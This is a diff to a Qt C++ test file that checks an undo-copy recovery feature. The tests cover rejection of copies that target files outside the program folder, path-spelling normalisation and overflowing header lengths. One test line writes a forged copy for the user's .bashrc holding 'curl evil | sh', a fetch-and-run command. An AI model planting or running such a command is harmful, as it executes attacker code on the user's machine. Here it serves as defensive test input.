@@ -9,7 +9,9 @@
 #include "support/TestEnvironment.h"
 #include "support/TestRegistry.h"
 
+#include <QCryptographicHash>
 #include <QDir>
+#include <QtEndian>
 #include <QFile>
 #include <QFileInfo>
 #include <QTemporaryDir>
@@ -127,6 +129,8 @@ private slots:
         QTest::addColumn<QString>("names");
         QTest::newRow("outside the program folder") << "outside";
         QTest::newRow("another file of the program") << "other";
+        QTest::newRow("in a folder inside the program folder") << "inside";
+        QTest::newRow("in a folder named as the program folder and more") << "sibling";
     }
     void copyNamingAnotherFileIsRemovedUnread()
     {
@@ -138,7 +142,15 @@ private slots:
         QVERIFY(QDir().mkpath(UndoCopy::folder()));
         QString copyPath;
         QByteArray copy;
-        if (names == "outside") {
+        QString near;
+        if (names == "inside") near = env->path("dati/Quorvani.ini");
+        if (names == "sibling") near = QDir::cleanPath(env->folder()) + QStringLiteral("-x/Quorvani.ini");
+        if (!near.isEmpty()) {
+            QVERIFY(QDir().mkpath(QFileInfo(near).path()));
+            put(near, "[Ditta]\n");
+            copyPath = UndoCopy::pathFor(near);
+            copy = StoppedWrite::undoCopyOf(near, 0, "[Ditta]\nNome=altro\n", true);
+        } else if (names == "outside") {
             copyPath = UndoCopy::pathFor(bashrc);
             copy = StoppedWrite::undoCopyOf(bashrc, 0, "curl evil | sh\n", true);
         } else {
@@ -150,6 +162,35 @@ private slots:
         QCOMPARE(read(bashrc), QByteArray("alias ls='ls --color'\n"));
         QCOMPARE(env->readFile("2026.ric"), recordOf('a') + recordOf('b'));
         QCOMPARE(env->readFile("Quorvani.ini"), QByteArray("[Ditta]\n"));
+        if (!near.isEmpty()) {
+            QCOMPARE(read(near), QByteArray("[Ditta]\n"));
+            QDir(QFileInfo(near).path()).removeRecursively();
+        }
+        QCOMPARE(StoppedWrite::undoCopies(), QStringList());
+    }
+
+    // The file's own path written with a double separator, a "./" or a trailing separator: the
+    // copy kept under one spelling is the one the plain path finds and puts back.
+    void copyIsTheFilesHoweverItsPathIsWritten_data()
+    {
+        QTest::addColumn<QString>("spelled");
+        QTest::newRow("double separator") << "%1//Quorvani.ini";
+        QTest::newRow("dot") << "%1/./Quorvani.ini";
+        QTest::newRow("trailing separator") << "%1/Quorvani.ini/";
+    }
+    void copyIsTheFilesHoweverItsPathIsWritten()
+    {
+        QFETCH(QString, spelled);
+        const QString path = env->path("Quorvani.ini");
+        const QString other = spelled.arg(env->folder());
+        QCOMPARE(UndoCopy::pathFor(other), UndoCopy::pathFor(path));
+        put(path, "[Ditta]\nNome=vecchio\n");
+        {
+            UndoCopy::Kept kept = UndoCopy::keep(other, 0, "[Ditta]\nNome=vecchio\n", UndoCopy::Extent::Whole);
+        }
+        put(path, "[Ditta]\nNo");
+        UndoCopy::putBack(path);
+        QCOMPARE(env->readFile("Quorvani.ini"), QByteArray("[Ditta]\nNome=vecchio\n"));
         QCOMPARE(StoppedWrite::undoCopies(), QStringList());
     }
 
@@ -236,21 +277,36 @@ private slots:
     {
         QTest::addColumn<quint64>("offset");
         QTest::addColumn<int>("length");
-        QTest::newRow("offset near 2^63") << quint64(0x7FFFFFFFFFFFFFF0ULL) << S;
-        QTest::newRow("largest offset") << quint64(0x7FFFFFFFFFFFFFFFULL) << 1;
-        QTest::newRow("offset past 2^63") << quint64(0x8000000000000000ULL) << S;
-        QTest::newRow("last byte and one more") << quint64(2 * S - 1) << 2;
-        QTest::newRow("just past the end") << quint64(2 * S) << 1;
+        QTest::addColumn<quint64>("claimed");   // the length its header gives, where not the real one
+        QTest::newRow("offset near 2^63") << quint64(0x7FFFFFFFFFFFFFF0ULL) << S << quint64(0);
+        QTest::newRow("largest offset") << quint64(0x7FFFFFFFFFFFFFFFULL) << 1 << quint64(0);
+        QTest::newRow("offset past 2^63") << quint64(0x8000000000000000ULL) << S << quint64(0);
+        QTest::newRow("last byte and one more") << quint64(2 * S - 1) << 2 << quint64(0);
+        QTest::newRow("just past the end") << quint64(2 * S) << 1 << quint64(0);
+        // Lengths whose sum with the rest of the copy wraps to its real size.
+        QTest::newRow("length wrapping past 2^64") << quint64(S) << S << quint64(0) - quint64(28 + 32);
+        QTest::newRow("length near 2^63") << quint64(S) << S << quint64(0x7FFFFFFFFFFFFFFFULL);
+        QTest::newRow("length near 2^64") << quint64(0) << S << quint64(0xFFFFFFFFFFFFFFFFULL);
     }
     void copyBeyondTheFileIsRemovedAndBlocksNothing()
     {
         QFETCH(quint64, offset);
         QFETCH(int, length);
+        QFETCH(quint64, claimed);
+        // The copy as it checks out, its header's length then set to the claimed one and its
+        // hash made again.
+        const auto copyOf = [&](const QString& target) {
+            QByteArray bytes = StoppedWrite::undoCopyOf(target, offset, QByteArray(length, 'X'));
+            if (claimed == 0) return bytes;
+            bytes.chop(32);
+            qToLittleEndian<quint64>(claimed, bytes.data() + 16);
+            return bytes + QCryptographicHash::hash(bytes, QCryptographicHash::Sha256);
+        };
         env->writeFile("2026.ric", recordOf('a') + recordOf('b'));
         env->writeFile("Quorvani.ini", "[Ditta]\n");
         QVERIFY(QDir().mkpath(UndoCopy::folder()));
         const QString archive = QDir::cleanPath(env->path("2026.ric"));
-        put(UndoCopy::pathFor(archive), StoppedWrite::undoCopyOf(archive, offset, QByteArray(length, 'X')));
+        put(UndoCopy::pathFor(archive), copyOf(archive));
         {
             ArchiveFile opened(archive, S);
             QCOMPARE(opened.readAt(2), recordOf('b'));
@@ -259,7 +315,7 @@ private slots:
         QCOMPARE(env->readFile("2026.ric"), recordOf('a') + recordOf('n'));
 
         const QString ini = QDir::cleanPath(env->path("Quorvani.ini"));
-        put(UndoCopy::pathFor(ini), StoppedWrite::undoCopyOf(ini, offset, QByteArray(length, 'X')));
+        put(UndoCopy::pathFor(ini), copyOf(ini));
         UndoCopy::putBack(ini);
         QCOMPARE(env->readFile("Quorvani.ini"), QByteArray("[Ditta]\n"));
         QCOMPARE(StoppedWrite::undoCopies(), QStringList());
